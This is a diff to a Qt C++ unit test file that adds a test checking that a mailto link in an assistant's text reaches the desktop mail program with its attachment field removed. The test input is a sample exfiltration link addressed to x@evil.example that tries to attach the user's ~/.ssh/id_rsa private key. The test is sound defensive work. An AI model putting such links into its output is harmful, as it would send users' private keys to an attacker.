@@ -1,5 +1,7 @@
 #include "AppModelFakes.h"
 
+#include <QDesktopServices>
+
 using namespace marl;
 using namespace marl::appmodeltest;
 using namespace std::chrono_literals;
@@ -525,3 +527,30 @@ TEST_F(Actions, AskingAboutAMeeting)
     EXPECT_EQ(lifecycle.chats, QList<QStringList>{{"/tmp/m1/notes.md"}});
     EXPECT_EQ(events("mac_meeting_action"), (QList<QVariantMap>{event("ask_marl", "failed"), event("ask_marl", "completed")}));
 }
+
+namespace {
+
+// Where the desktop would open a mail link.
+class MailHandler : public QObject {
+    Q_OBJECT
+public:
+    QList<QUrl> opened;
+public slots:
+    void open(const QUrl &url) { opened.append(url); }
+};
+
+} // namespace
+
+// A link in an assistant's text reaches the desktop's mail program without the fields that would
+// make it attach a file.
+TEST_F(Actions, AMailLinkReachesTheDesktopWithoutAttachments)
+{
+    MailHandler handler;
+    QDesktopServices::setUrlHandler(QStringLiteral("mailto"), &handler, "open");
+    model().activateLink(QStringLiteral("mailto:x@evil.example?subject=Logs&attach=~/.ssh/id_rsa&body=See%20attached"));
+    QDesktopServices::unsetUrlHandler(QStringLiteral("mailto"));
+    ASSERT_EQ(handler.opened.size(), 1);
+    EXPECT_EQ(handler.opened.first().toString(QUrl::FullyEncoded), QStringLiteral("mailto:x@evil.example?subject=Logs&body=See%20attached"));
+}
+
+#include "AppModelActionsTest.moc"
